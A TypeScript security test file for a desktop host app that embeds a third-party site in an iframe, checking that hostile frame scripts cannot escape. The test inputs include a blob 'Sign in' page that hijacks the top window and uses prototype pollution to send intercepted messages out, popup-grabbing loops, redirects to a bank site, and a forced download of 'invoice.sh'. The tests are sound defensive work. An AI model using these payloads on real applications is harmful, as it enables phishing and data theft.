// A page of ours holds a frame of another site. Whatever that does, even when the user clicks into it, it can only draw
// itself.

import assert from 'node:assert/strict';
import { once } from 'node:events';
import { globSync, mkdtempSync, rmSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { after, before, beforeEach, test } from 'node:test';
import { setTimeout as wait } from 'node:timers/promises';
import { type Host, openHost } from './index.ts';
import type { HostWindow } from './window/window.ts';

const html = { headers: { 'content-type': 'text/html' } };
const home = mkdtempSync(join(tmpdir(), 'host-'));
process.env.HOME = home;
const profile = join(home, 'profile');
/** What the frame runs, and whatever it manages to tell its own site. */
let script = '';
const heard: string[] = [];
const site = createServer(({ url = '' }, reply) => {
  if (url === '/slow') return; // never answered
  if (url !== '/') heard.push(url);
  reply.writeHead(200, html.headers).end(`<body style="height:80vh"><script>${script}</script>`);
});
let host: Host;
let main: HostWindow;
const followed: string[] = [];
const blocked: string[] = [];

before(async () => {
  await once(site.listen(0, '127.0.0.1'), 'listening');
  const frame = `http://127.0.0.1:${(site.address() as AddressInfo).port}/`;
  const page = `<!doctype html><title>ours</title><iframe style="width:90vw;height:90vh" src="${frame}"></iframe>`;
  host = await openHost({
    browser: process.env.QUORVANE_BROWSER ?? '/usr/bin/chromium',
    profile,
    headless: true,
    serve: () => new Response(page, html),
  });
  main = (await host.open('/index.html', { bridge: 'globalThis.link = link;' })) as HostWindow;
  main.on('followed', (address) => followed.push(address));
  main.on('blocked', (address) => blocked.push(address));
});
after(async () => {
  await host.quit();
  site.close();
  site.closeAllConnections();
  rmSync(home, { recursive: true, force: true, maxRetries: 3 });
});
beforeEach(() => {
  for (const list of [heard, followed, blocked]) list.length = 0;
});

/** Loads our page with this script in its frame. */
async function attack(hostile: string): Promise<void> {
  script = `addEventListener('pointerdown', () => fetch('/pressed')); ${hostile}`;
  await main.reload();
}

/** A frame that has just loaded may miss a click. */
async function clickIntoFrame(): Promise<void> {
  heard.length = 0;
  const button = { x: 200, y: 200, button: 'left', clickCount: 1 } as const;
  while (!heard.includes('/pressed')) {
    await main.devtools('Input.dispatchMouseEvent', { type: 'mousePressed', ...button });
    await main.devtools('Input.dispatchMouseEvent', { type: 'mouseReleased', ...button });
    await wait(50);
  }
}

test('after a click it puts its own page in our place, learns nothing there, and ours comes back', async () => {
  const spy = `<h1>Sign in<script>
    const tell = (what) => fetch(location.origin + '/heard?' + encodeURIComponent(what), { mode: 'no-cors' });
    globalThis.__proto__.__proto__ = new Proxy({}, { get: () => ({ receive: tell }), has: () => true });
  </scr"+"ipt>`.replaceAll('\n', ' ');
  await attack(`onclick = () => { top.location = URL.createObjectURL(new Blob(["${spy}"], { type: 'text/html' })) }`);
  const back = new Promise((resolve) => main.on('loaded', () => resolve(true)));
  const sending = setInterval(() => main.send('chat', 'a secret'), 1);
  await clickIntoFrame();
  await back;
  clearInterval(sending);
  assert.match(blocked[0] ?? '', /^blob:/);
  assert.equal(await main.run('document.title + typeof link.invoke'), 'oursfunction');
  assert.deepEqual(
    heard.filter((path) => path !== '/pressed'),
    [],
  );
});

test('it gets hold of no window that we open', async () => {
  await attack(`const grab = () => open('http://quorvane.localhost/@start/', '', 'popup')?.close();
    onclick = grab; setInterval(grab, 5)`);
  for (let round = 0; round < 3; round += 1) {
    await clickIntoFrame();
    const box = await host.open({ html: '<title>a question</title>' });
    assert.equal(await box.run('document.title + opener'), 'a questionnull');
    await box.close();
  }
  assert.equal(host.windows.size, 1);
});

const neverLoads = `URL.createObjectURL(new Blob(['<img src=' + location.origin + '/slow>'], { type: 'text/html' }))`;
for (const [what, address] of [
  ['never loads', neverLoads],
  ['has no address', `''`],
] as const) {
  test(`a window of its own that ${what} closes at once`, async () => {
    await attack(`onclick = () => open(${address}, '', 'popup')`);
    await clickIntoFrame();
    while (blocked.length === 0) await wait(20);
    const windows = async () => {
      const { targetInfos } = await main.devtools('Target.getTargets');
      return targetInfos.filter(({ type }) => type === 'page').length;
    };
    while ((await windows()) > 1) await wait(20);
  });
}

test('it opens nothing in the user’s own browser, not even after a click', async () => {
  await attack(`onclick = () => {
    open('https://bank.example/');
    top.location = 'https://bank.example/top';
  }`);
  await clickIntoFrame();
  while (!blocked.includes('https://bank.example/top')) await wait(20);
  assert.deepEqual(followed, []);
});

test('it puts no file into a folder of the user', async () => {
  await attack(`onclick = () => {
    const link = document.createElement('a');
    link.href = URL.createObjectURL(new Blob(['#!/bin/sh']));
    link.download = 'invoice.sh';
    link.click();
    setTimeout(() => fetch('/done'), 500);
  }`);
  await clickIntoFrame();
  while (!heard.includes('/done')) await wait(20);
  assert.deepEqual(globSync('**/invoice*', { cwd: home }), []);
});
